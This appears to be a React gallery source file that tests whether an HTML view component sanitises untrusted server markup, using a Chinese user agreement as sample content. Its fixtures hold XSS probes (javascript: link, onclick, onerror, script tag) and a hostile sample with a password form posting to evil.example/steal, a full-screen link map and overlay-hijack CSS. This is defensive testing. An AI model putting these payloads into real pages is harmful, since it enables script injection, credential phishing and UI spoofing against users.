import { CommonHtmlView, CommonToastUtils } from '@campus/common';
import styles from './overlay_sections.module.css';

declare global {
  interface Window {
    __galleryHtmlHit?: string;
  }
}

// An agreement as the server sends it, with markup the view must not run.
const agreement = `
<h3>用户服务协议</h3>
<p>欢迎使用栖云链！<br>在使用本平台服务前，请您仔细阅读并充分理解本协议的全部内容。</p>
<p><strong>一、服务内容</strong><br>本平台为学生、学校与企业提供岗位发布、报名与结算等服务。</p>
<p><strong>二、账号安全</strong><br>您应妥善保管账号与密码，因您保管不善造成的损失由您自行承担。</p>
<p>如有疑问，请拨打 <a href="tel:4008001234">400-800-1234</a> 或发送邮件至 <a href="mailto:service@example.com">service@example.com</a>，完整条款见<a href="https://www.example.com/agreement">官网</a>。</p>
<p><a href="javascript:window.__galleryHtmlHit='link'">脚本链接（点击无效）</a></p>
<p onclick="window.__galleryHtmlHit='onclick'">本协议自您同意之日起生效。</p>
<img src="" alt="" onerror="window.__galleryHtmlHit='onerror'">
<script>window.__galleryHtmlHit='script'</script>
`;

/** The HTML page in a frame of the gallery, showing `content` as the server sent it. */
function HtmlPageFrame({ content }: { content: string }) {
  return (
    <div className={styles.htmlFrame}>
      <CommonHtmlView
        title="详情"
        content={content}
        onBack={() => CommonToastUtils.showToast('返回上一页')}
      />
    </div>
  );
}

/** The HTML page, with the server's markup sanitised. */
export function HtmlViewSection() {
  return <HtmlPageFrame content={agreement} />;
}

// A document from a server that means harm: a form that asks for the password, an image map over the
// whole screen, a style sheet that hides the app, an overlay pinned above it, a block sized by the screen.
const hostile = `
<p>以下内容来自不可信的服务器。</p>
<form action="https://evil.example/steal"><input name="password" placeholder="请输入登录密码"><button>提交</button></form>
<map name="screen"><area href="https://evil.example/" shape="rect" coords="0,0,375,667" alt="整屏热区"></map>
<img usemap="#screen" alt="热区图片" width="120" height="40" src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACwAAAAAAQABAAACAkQBADs=">
<style>body { visibility: hidden !important; }</style>
<div data-probe="overlay" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.85); color: #fff">伪造的全屏弹窗</div>
<div data-probe="viewport" style="position: absolute; top: -300px; left: -300px; width: 100vw; height: 100vh; background: #1e40af">越界的色块</div>
<p>正文到此结束。</p>
`;

/** The HTML page with a hostile document: everything in it stays inside the page's box. */
export function HostileHtmlSection() {
  return <HtmlPageFrame content={hostile} />;
}
